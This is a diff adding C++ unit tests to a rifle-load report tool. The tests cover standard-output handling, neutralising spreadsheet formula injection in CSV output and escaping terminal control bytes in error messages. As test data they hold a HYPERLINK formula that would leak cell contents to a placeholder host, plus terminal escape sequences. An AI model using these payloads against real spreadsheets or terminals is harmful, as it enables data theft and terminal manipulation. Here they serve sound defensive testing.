@@ -31,8 +31,8 @@ TEST(ReportProgram, WritesBothFilesOnTheShippedRifleCatalog) {
   EXPECT_EQ(run.output, "");
   EXPECT_EQ(run.errors, "");
   const auto csv = testing::parse_csv(dir.read("rifle.csv"));
-  // A header and six ranges for each of the 66 loads.
-  EXPECT_EQ(csv.size(), 1u + 66u * 6u);
+  // A header and six ranges for each of the 215 loads.
+  EXPECT_EQ(csv.size(), 1u + 215u * 6u);
   const std::string html = dir.read("rifle.html");
   EXPECT_EQ(html.rfind("<!DOCTYPE html>", 0), 0u);
   EXPECT_NE(html.find("</html>"), std::string::npos);
@@ -181,6 +181,90 @@ TEST(ReportProgram, UnreadableAndUnwritableFiles) {
     EXPECT_EQ(run.errors, "ggreport: " + c.message + "\n");
     EXPECT_EQ(names_in(dir), before);
   }
+}
+
+// "-" is standard output, for either file; the other one is still written to its file.
+TEST(ReportProgram, DashIsStandardOutput) {
+  TempDir dir;
+  testing::write_working_files(dir);
+  ASSERT_EQ(run_ggreport(dir, {"--csv", "r.csv", "--html", "r.html", "RIFLE.DAT"}).status, 0);
+  auto csv = run_ggreport(dir, {"--csv", "-", "--html", "p.html", "RIFLE.DAT"});
+  EXPECT_EQ(csv.status, 0) << csv.errors;
+  EXPECT_EQ(csv.output, dir.read("r.csv"));
+  const std::size_t loads = testing::parse_csv(csv.output).size() / 6;
+  EXPECT_NE(dir.read("p.html").find("The CSV table on standard output holds all " +
+                                    std::to_string(loads) + " "),
+            std::string::npos);
+  ASSERT_EQ(run_ggreport(dir, {"--html", "q.html", "RIFLE.DAT"}).status, 0);
+  auto html = run_ggreport(dir, {"--html", "-", "RIFLE.DAT"});
+  EXPECT_EQ(html.status, 0) << html.errors;
+  EXPECT_EQ(html.output, dir.read("q.html"));
+  EXPECT_FALSE(dir.exists("-"));
+}
+
+// A spreadsheet that opens the CSV must not evaluate a catalog text as a formula; the
+// numbers stay numbers, negative ones too.
+TEST(ReportProgram, CatalogTextsCannotBecomeFormulas) {
+  TempDir dir;
+  testing::write_working_files(dir);
+  dir.write("F.DAT",
+            "1, 0\r\n"
+            ".308, =HYPERLINK(\"http://x/?\"&A1), 2, 2, @SUM(1+1), 150, 2820\r\n"
+            ".308, +1 LOAD, 2, 2, -TEST, 150, 2820\r\n"
+            "100, END, -, -, -, 0, 0\r\n");
+  auto run = run_ggreport(dir, {"--gmin", "-1", "--csv", "f.csv", "F.DAT"});
+  ASSERT_EQ(run.status, 0) << run.errors;
+  const std::string text = dir.read("f.csv");
+  const auto rows = testing::parse_csv(text);
+  ASSERT_EQ(rows.size(), 3u);
+  testing::CsvRow first{&rows[0], &rows[1]}, second{&rows[0], &rows[2]};
+  EXPECT_EQ(first.text("name"), "'=HYPERLINK(\"http://x/?\"&A1)");
+  EXPECT_EQ(first.text("description"), "'@SUM(1+1)");
+  EXPECT_EQ(second.text("name"), "'+1 LOAD");
+  EXPECT_EQ(second.text("description"), "'-TEST");
+  EXPECT_EQ(first.number("diameter"), 0.308f);
+  EXPECT_EQ(first.number("velocity"), 2820.0f);
+  // No cell but these texts starts with the quote mark.
+  for (const auto& row : rows) {
+    for (std::size_t i = 0; i < row.size(); ++i) {
+      if (i == 1 || i == 2) continue;
+      EXPECT_NE(row[i].substr(0, 1), "'") << rows[0][i];
+    }
+  }
+}
+
+// Catalog bytes in a message are escaped, so that they cannot drive the terminal.
+TEST(ReportProgram, MessagesEscapeControlBytes) {
+  struct Case {
+    std::string record;
+    std::string message;
+  };
+  const Case cases[] = {
+      {".308, A, 2, 2, PSP, 15\x1b]0;x\x07, 2820\r\n",
+       "record 1: the weight '15\\x1b]0;x\\x07' is not a number"},
+      {".308, A, 2, 2, PSP, 15\xc2\x9b"
+       "31m, 2820\r\n",
+       "record 1: the weight '15\\xc2\\x9b31m' is not a number"},
+      {".308, A, 2, 2, PSP, 15\x9b"
+       "31m, 2820\r\n",
+       "record 1: the weight '15\\x9b31m' is not a number"},
+      {".308, A, 2, 2, PSP, 15\x7f\xc3\xa9, 2820\r\n",
+       "record 1: the weight '15\\x7f\xc3\xa9' is not a number"},
+  };
+  for (const Case& c : cases) {
+    SCOPED_TRACE(c.message);
+    TempDir dir;
+    testing::write_working_files(dir);
+    dir.write("BAD.DAT", "1, 0\r\n" + c.record + "100, END, -, -, -, 0, 0\r\n");
+    auto run = run_ggreport(dir, {"--csv", "a.csv", "BAD.DAT"});
+    EXPECT_EQ(run.status, 1);
+    EXPECT_EQ(run.errors, "ggreport: BAD.DAT: " + c.message + "\n");
+  }
+  TempDir dir;
+  auto bad = run_ggreport(dir, {"--csv", "a.csv", "--class", "\x1b[2J", "X.DAT"});
+  EXPECT_EQ(bad.status, 2);
+  EXPECT_EQ(bad.errors.find('\x1b'), std::string::npos) << bad.errors;
+  EXPECT_NE(bad.errors.find("'\\x1b[2J'"), std::string::npos) << bad.errors;
 }
 
 }  // namespace
